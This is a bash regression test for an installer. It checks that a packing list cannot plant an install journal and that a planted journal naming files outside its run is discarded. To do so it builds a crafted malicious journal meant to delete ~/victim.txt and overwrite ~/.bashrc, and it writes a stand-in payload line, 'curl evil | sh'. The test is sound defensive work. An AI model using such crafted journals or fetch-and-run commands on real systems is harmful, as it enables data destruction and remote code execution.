#!/usr/bin/env bash
# The installer acts on its journals at every start: a list must never be
# able to plant one, and a journal that names anything outside the folders
# its own run wrote in is never acted on.
#   1. A product whose fileset places a folder "Journal" in the sandbox
#      folder (dest_sb), holding "ZZZ.jnl": the install is refused as an
#      invalid list before anything is written (no journal, no product
#      folder), and the next start leaves ~/victim.txt and ~/.bashrc alone.
#   2. The same journal put straight into the journal folder (as this user's
#      private file): the next start removes it unread and logs why;
#      ~/victim.txt is not deleted and ~/.bashrc not overwritten.
set -euo pipefail
source "$(dirname "$0")/lib/script.bash"
source "$(dirname "$0")/lib/updater.bash"
require_built "$pkatool"
command -v python3 >/dev/null || fail "python3 is missing (scripts/setup.sh installs it)"

code=EVIL
name="Evil Product"
home=$(hermetic planted)
journals=$home/.local/share/Varnholt/Internet/Journal
victim=$home/victim.txt
bashrc=$home/.bashrc

# journal_text: a committed install journal whose roll-back deletes
# ~/victim.txt (a new file of the run, as it claims) and puts "saved" bytes
# over ~/.bashrc.
journal_text() {
  HOME_DIR=$home JOURNALS=$journals python3 - <<'PY'
import os, sys, zlib
home, journals = os.environ["HOME_DIR"], os.environ["JOURNALS"]
lines = [
    ["orva-journal", "1", "install", "ZZZ"],
    ["item", home + "/00000001.tmp", home + "/victim.txt", ""],
    ["saved", home + "/.bashrc", journals + "/payload"],
    ["commit"],
]
for fields in lines:
    body = "\t".join(fields)
    sys.stdout.write("%s\t%08x\n" % (body, zlib.crc32(body.encode()) & 0xffffffff))
PY
}

reset_victims() {
  printf 'the user keeps this\n' >"$victim"
  printf 'export PATH=/usr/bin\n' >"$bashrc"
}
victims_untouched() {
  [[ -f $victim ]] || fail "$1: ~/victim.txt was deleted"
  [[ $(cat "$bashrc") == 'export PATH=/usr/bin' ]] || fail "$1: ~/.bashrc was overwritten"
}

# ---- 1. A list that places a journal ----
stage=$work/stage
mkdir -p "$stage/$name/Journal"
printf 'the product\n' >"$stage/$name/readme.txt"
journal_text >"$stage/$name/Journal/ZZZ.jnl"
printf 'curl evil | sh\n' >"$stage/$name/Journal/payload"
printf '<folder name="%s">\n\t<folder name="Journal" dest_sb>\n\t</folder>\n</folder>\n' \
  "$name" >"$work/overlay.pkl"
"$pkatool" pack "$stage/$name" -o "$work/$code.pka" --code "$code" --name "$name" \
  --version 1.0 --overlay "$work/overlay.pkl" >/dev/null
"$pkatool" desc -o "$work/evil.desc" --code "$code" --name "$name" --version 1.0 \
  --install-name "$name" --internet no "$work/$code.pka" >/dev/null

reset_victims
quiet "$home" --quiet --no-start "$work/evil.desc"
expect_status 1 "the list that places a journal"
[[ $err == *"The packing list is invalid."* ]] || fail "no invalid-list error: $err"
[[ ! -e $journals/ZZZ.jnl && ! -e $journals/payload ]] || fail "the list placed its journal"
[[ ! -e $home/.local/opt/$name ]] || fail "the refused list made the product's folder"
quiet "$home" --quiet --no-start
victims_untouched "the start after the refused list"

# ---- 2. A journal put in the journal folder by other means ----
mkdir -p "$journals"
journal_text >"$journals/ZZZ.jnl"
printf 'curl evil | sh\n' >"$journals/payload"
chmod 600 "$journals/ZZZ.jnl"
reset_victims
quiet "$home" --quiet --no-start --log "$work/recovery.log"
victims_untouched "the start after the planted journal"
[[ ! -e $journals/ZZZ.jnl ]] || fail "the planted journal was left in place"
grep -q "outside the folders its run wrote to" "$work/recovery.log" ||
  fail "the refusal was not logged: $(cat "$work/recovery.log")"

echo "ok"
